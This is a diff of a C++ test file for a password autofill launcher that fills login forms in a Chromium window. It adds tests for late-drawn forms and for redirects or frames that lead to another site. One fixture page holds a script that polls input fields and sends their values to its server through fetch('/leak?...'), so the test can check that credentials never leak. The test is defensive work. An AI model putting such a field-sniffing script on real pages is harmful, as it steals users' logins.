@@ -2,6 +2,7 @@
 #include "credentials/KeyringModule.h"
 #include "mainwindow/StoredLogins.h"
 #include "platform/Settings.h"
+#include "platform/browser/PageProblem.h"
 #include "store/StoreChoices.h"
 #include "support/ChromiumTestFixture.h"
 #include "support/NoKeyring.h"
@@ -36,15 +37,19 @@ private:
     public:
         explicit Forwarding(std::shared_ptr<BrowserSession> session) : S(std::move(session)) {}
         bool OpenWindow(const QString& url) override { return S->OpenWindow(url); }
-        bool WaitForLoad(int timeoutMs) override { return S->WaitForLoad(timeoutMs); }
+        std::optional<PageSeen> WaitForPage(const PageMarks& marks, int timeoutMs) override {
+            return S->WaitForPage(marks, timeoutMs);
+        }
         std::optional<int> CountByName(const QString& name) override { return S->CountByName(name); }
         std::optional<QString> ValueByName(const QString& name) override { return S->ValueByName(name); }
         bool SetValueByName(const QString& name, const QString& value) override {
             return S->SetValueByName(name, value);
         }
-        bool SubmitFirstForm() override { return S->SubmitFirstForm(); }
+        bool SubmitLoginForm(const QStringList& names) override { return S->SubmitLoginForm(names); }
         std::optional<QString> PageText() override { return S->PageText(); }
+        QString Origin() const override { return S->Origin(); }
         void Cancel() override { S->Cancel(); }
+        BrowserFailure LastFailure() const override { return S->LastFailure(); }
         QString LastError() const override { return S->LastError(); }
 
     private:
@@ -130,7 +135,6 @@ TEST_F(SiteLauncherChromiumTest, LeavesAFieldThatHoldsTheValueOrIsMissingAlone) 
     const std::vector<Case> cases{
         {"ID already there", LoginPage("login", "passwd", LoginId("a8net")), Events("passwd")},
         {"no password field", LoginPage("login", QString()), Events("login")},
-        {"neither field", LoginPage("user", "pw"), QString()},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.What);
@@ -140,22 +144,87 @@ TEST_F(SiteLauncherChromiumTest, LeavesAFieldThatHoldsTheValueOrIsMissingAlone) 
     }
 }
 
-TEST_F(SiteLauncherChromiumTest, APageThatNeverFinishesLoadingHitsTheLimitWhileTheEventLoopRuns) {
-    TestSettings.PageTimeoutMs = 1500;
-    AddService(*Store, QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1, QStringLiteral("id"));
-    Site.AddNeverLoadingPage(QStringLiteral("/login/a8net"), LoginPage("login", "passwd"));
-    int ticks = 0;
-    QTimer ticker;
-    QObject::connect(&ticker, &QTimer::timeout, [&ticks] { ++ticks; });
-    ticker.start(50);
+TEST_F(SiteLauncherChromiumTest, FillsAsSoonAsTheFieldsAreThereWithoutWaitingForTheLoad) {
+    // A wait for the load would run into this limit and stop unfilled.
+    TestSettings.PageTimeoutMs = 60000;
+    AddService(*Store, QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1, QStringLiteral("a8-id"),
+               QStringLiteral("a8-pw"));
+    const QString drawnLater = QStringLiteral(
+        "<!doctype html><html><body><script>"
+        "addEventListener('load', () => setTimeout(() => document.body.insertAdjacentHTML('beforeend',"
+        " '<form method=post action=/sent><input name=login><input name=passwd type=password></form>'), "
+        "1000));"
+        "</script></body></html>");
+    for (const bool hanging : {true, false}) {
+        SCOPED_TRACE(hanging ? "an image that never loads" : "a form drawn a second after the load");
+        if (hanging)
+            Site.AddNeverLoadingPage(QStringLiteral("/login/a8net"), LoginPage("login", "passwd"));
+        else
+            Site.AddPage(QStringLiteral("/login/a8net"), drawnLater);
+        const SiteLauncher::Result result = Launcher->Launch(QStringLiteral("a8net"));
+        ASSERT_EQ(result.Kind, Outcome::Filled) << result.Problem.Message.toStdString();
+        EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("login")), QStringLiteral("a8-id"));
+        EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("passwd")), QStringLiteral("a8-pw"));
+    }
+}
 
-    QElapsedTimer clock;
-    clock.start();
-    const SiteLauncher::Result result = Launcher->Launch(QStringLiteral("a8net"));
-    EXPECT_EQ(result.Kind, Outcome::PageNotReady);
-    EXPECT_LT(clock.elapsed(), TestSettings.PageTimeoutMs + 10000);
-    EXPECT_GE(ticks, 15);
-    EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("login")), QString());
+TEST_F(SiteLauncherChromiumTest, NothingReachesAnotherSiteOrAFrameOfOne) {
+    TestSettings.PageTimeoutMs = 4000;
+    AddService(*Store, QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1, QStringLiteral("a8-id"),
+               QStringLiteral("a8-pw"));
+    FakeSite other;
+    ASSERT_TRUE(other.IsListening());
+    // The other site's page tells its server whatever its fields come to hold.
+    other.AddPage(
+        QStringLiteral("/login"),
+        LoginPage("login", "passwd") +
+            QStringLiteral("<script>setInterval(() => { for (const f of document.querySelectorAll('input'))"
+                           " if (f.value) fetch('/leak?' + encodeURIComponent(f.value)); }, 10)</script>"));
+    const QString otherLogin = other.Url(QStringLiteral("/login"));
+    const QString otherOrigin = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
+    struct Case {
+        const char* What;
+        std::function<void(const QString& path)> Serve;
+        PageProblem::Kind Problem;
+    };
+    const std::vector<Case> cases{
+        {"a 302", [&](const QString& path) { Site.AddRedirect(path, otherLogin); },
+         PageProblem::Kind::OtherSite},
+        {"a script",
+         [&](const QString& path) {
+             Site.AddPage(path, QStringLiteral("<script>location.href = '%1'</script>").arg(otherLogin));
+         },
+         PageProblem::Kind::OtherSite},
+        {"a frame",
+         [&](const QString& path) {
+             Site.AddPage(path, QStringLiteral("<iframe src=\"%1\"></iframe>").arg(otherLogin));
+         },
+         PageProblem::Kind::FieldsNotFound},
+    };
+    LoginForm& a8 = TestSettings.LoginForms[0];
+    ASSERT_EQ(a8.AFID, QStringLiteral("a8net"));
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.What);
+        const QString path = QStringLiteral("/login/") + QString::fromLatin1(c.What).replace(u' ', u'-');
+        a8.PageUrl = Site.Url(path);
+        c.Serve(path);
+        const SiteLauncher::Result result = Launcher->Launch(QStringLiteral("a8net"));
+        EXPECT_EQ(result.Kind, Outcome::Stopped);
+        EXPECT_EQ(result.Problem.What, c.Problem) << result.Problem.Message.toStdString();
+        BrowserSession& window = *Browsers->Kept.back();
+        if (c.Problem == PageProblem::Kind::OtherSite) {
+            EXPECT_TRUE(result.Problem.Message.contains(otherOrigin)) << result.Problem.Message.toStdString();
+            EXPECT_TRUE(
+                result.Problem.Message.contains(QStringLiteral("http://127.0.0.1:%1").arg(Site.Port())));
+            EXPECT_EQ(window.Origin(), otherOrigin);
+            EXPECT_EQ(window.ValueByName(QStringLiteral("login")), QString());
+            EXPECT_EQ(window.ValueByName(QStringLiteral("passwd")), QString());
+        } else {
+            EXPECT_EQ(window.CountByName(QStringLiteral("login")), 0);
+        }
+    }
+    EXPECT_EQ(other.RequestCount(QStringLiteral("/leak")), 0);
+    EXPECT_EQ(other.RequestCount(QStringLiteral("/sent")), 0);
 }
 
 TEST_F(SiteLauncherChromiumTest, ASecondLaunchWhileTheFirstWaitsGetsItsOwnWindowAndBothComplete) {
@@ -195,7 +264,8 @@ TEST_F(SiteLauncherChromiumTest, ALaunchDuringAnotherWindowsPageWaitCompletesFir
     Site.AddPage(QStringLiteral("/login/janet"), LoginPage("id", "pass"));
     // The browser runs already, so the first launch waits on its page alone.
     ASSERT_EQ(Launcher->Launch(QStringLiteral("janet")).Kind, Outcome::Filled);
-    Site.AddNeverLoadingPage(QStringLiteral("/login/a8net"), LoginPage("login", "passwd"));
+    // Without the fields its wait runs to the limit.
+    Site.AddNeverLoadingPage(QStringLiteral("/login/a8net"), LoginPage("user", "pw"));
 
     std::optional<Outcome> second;
     QTimer::singleShot(500, [&] {
@@ -204,7 +274,7 @@ TEST_F(SiteLauncherChromiumTest, ALaunchDuringAnotherWindowsPageWaitCompletesFir
     });
     QElapsedTimer clock;
     clock.start();
-    EXPECT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::PageNotReady);
+    EXPECT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::Stopped);
     EXPECT_EQ(second, Outcome::Filled);
     EXPECT_LT(clock.elapsed(), TestSettings.PageTimeoutMs + 10000);
     ASSERT_EQ(Browsers->Kept.size(), 3u);
